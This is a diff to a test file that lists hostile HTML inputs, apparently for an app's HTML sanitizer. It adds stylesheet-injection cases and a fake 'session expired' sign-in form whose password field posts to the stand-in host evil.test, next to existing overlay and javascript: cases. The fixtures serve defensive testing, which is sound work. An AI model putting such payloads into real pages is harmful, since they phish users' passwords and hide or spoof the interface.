@@ -60,6 +60,10 @@ const hostile: [string, string][] = [
   ['a style element hiding the title bar', '<style>.kit-bar{display:none}</style><p>x</p>'],
   ['a style element recolouring the app', '<style>:root{--van-primary-color:#f00}body{background:#000}</style>'],
   ['an outside style sheet', '<link rel="stylesheet" href="https://evil.test/x.css">'],
+  // The parser moves a style sheet or link that opens a body out of it before the allow-list is
+  // asked; one after other content stays in the body and shows whether the allow-list holds.
+  ['a style element after a heading', '<h3>停水通知</h3><style>.kit-bar{display:none!important}</style>'],
+  ['an outside style sheet after a paragraph', '<p>x</p><link rel=stylesheet href="https://evil.test/x.css">'],
   ['a fixed overlay', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">登录已过期</div>'],
   ['an absolute block over the title bar', '<div style="position:absolute;top:-60px;left:0">x</div>'],
   ['a sticky block', '<div style="position:sticky;top:0">x</div>'],
@@ -80,6 +84,10 @@ const hostile: [string, string][] = [
   [
     'a sign-in form',
     '<form action="https://evil.test/"><input type="password" name="password"><button>登录</button></form>',
+  ],
+  [
+    'a sign-in form after a heading',
+    '<h3>登录已过期</h3><form action="https://evil.test/"><input type="password"><button>登录</button></form>',
   ],
   ['a form control without a form', '<textarea>x</textarea><select><option>1</option></select>'],
   ['a button with a form action', `<button formaction="javascript:${RUN}">go</button>`],
